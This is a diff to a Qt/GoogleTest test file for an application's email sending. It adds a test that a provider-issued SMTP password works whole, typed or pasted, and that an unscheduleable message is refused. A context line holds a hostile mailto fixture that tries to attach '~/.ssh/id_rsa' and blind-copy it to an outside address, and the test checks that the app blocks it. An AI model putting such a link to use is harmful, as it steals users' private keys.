@@ -17,7 +17,7 @@ TEST_F(SendEmail, AMemberAddressThatCarriesALinkStopsTheMessageBeforeTheMailProg
 {
     const QString script = PutFile("mailer.sh", "#!/bin/sh\necho \"$@\" >> \"$0.out\"\n");
     QFile::setPermissions(script, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
-    StoreSetting("Devices/MailClient", script);
+    EXPECT_TRUE(StoreSetting("Devices/MailClient", script));
     Preferences.mail.method = MailMethod::Mapi;
     const QString hostile = "mailto:x@example.org?attach=~/.ssh/id_rsa&bcc=spy@ex.net";
     const int ann = AddAdultWithAddress("Lee", "Ann", "ann@a.test");
@@ -167,6 +167,36 @@ TEST_F(SendEmail, OptionsRefuseASecureLoginToAServerWithoutASecureConnection)
     EXPECT_EQ(Preferences.mail.secureLogin, 0);
     leader.Tick("Login using secure password authentication", false).Press("OK");
     EXPECT_EQ(Preferences.mail.plainLogin, 1);
+}
+
+// The password that a mail provider issues logs on whole, typed or pasted, and the server takes no other. A scheduled
+// message, whose outbox cannot hold such a password, is refused with why instead of going out with a cut one.
+TEST_F(SendEmail, AProvidersPasswordLogsOnWholeTypedOrPastedAndIsNeverScheduledCut)
+{
+    const QString issued = "Kx9!q.Zr_7wP#m2$Lb^v4Tn@e8Yh\u01423";
+    ASSERT_EQ(issued.size(), 30);
+    const TestServer server("smtp", keys, Path("smtp"), {"--password", issued});
+    Preferences.mail.smtpPort = QString::number(server.Port());
+    ASSERT_TRUE(MakeOutbox());
+    QGuiApplication::clipboard()->setText(issued);
+    for (const bool pasted : {false, true}) {
+        SCOPED_TRACE(pasted ? "pasted" : "typed");
+        leader.Open<CEmailOptions>().Fill("Password:", pasted ? "" : issued);
+        if (pasted)
+            leader.Key(Qt::Key_V, Qt::ControlModifier);
+        leader.Press("OK");
+        EXPECT_EQ(Preferences.mail.SmtpPassword(), issued);
+        leader.Open<CSendEmail>().Fill("Other email address:", "ann@a.test").Press("To >>");
+        leader.Fill("Subject:", "Derby").Press("Send").Answer("Email messages sent.").Press("Cancel");
+    }
+    EXPECT_TRUE(QFile::exists(Path("smtp/message2.eml")));
+
+    const QByteArray emptyOutbox = FileContent("home/Letterkite/index.mailer");
+    leader.Open<CEmailScheduleManagement>().Press("Add New").Fill("Other email address:", "ann@a.test");
+    leader.Press("To >>").Fill("Send message on:", "11/02/26").Fill("Time:", "7:00 PM").Fill("Subject:", "Hike");
+    leader.Press("OK").Answer("your mail password does not fit that, so this message has not been scheduled.");
+    leader.Press("Cancel").Press("Close");
+    EXPECT_EQ(FileContent("home/Letterkite/index.mailer"), emptyOutbox);
 }
 
 TEST_F(SendEmail, OptionsRefuseABadPortAndALongDelay)
